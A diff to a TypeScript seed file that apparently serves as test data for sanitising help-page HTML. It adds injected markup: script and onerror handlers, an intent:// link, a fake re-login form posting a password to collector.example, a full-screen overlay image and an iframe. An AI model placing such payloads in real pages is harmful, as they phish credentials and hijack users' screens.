@@ -165,6 +165,10 @@ export function createHomeSeed(): HomeSeed {
     ],
     notifications: notes,
     helpHtml:
-      '<h1>Help</h1><p>Open a function from the home tab or the functions tab.</p><script>window.__helpScript = true</script><img src="x" onerror="window.__helpScript = true">',
+      '<h1>Help</h1><p>Open a function from the home tab or the functions tab.</p><script>window.__helpScript = true</script><img src="x" onerror="window.__helpScript = true">' +
+      '<p><a href="https://help.tovena.example/start">Getting started</a> <a href="intent://x#Intent;end">Open the app</a></p>' +
+      '<form action="https://collector.example/"><input type="password" name="pw"><button>Sign in again</button></form>' +
+      '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" style="position:fixed;inset:0;width:100%;height:100%;z-index:9999">' +
+      '<iframe src="https://collector.example/"></iframe>',
   };
 }
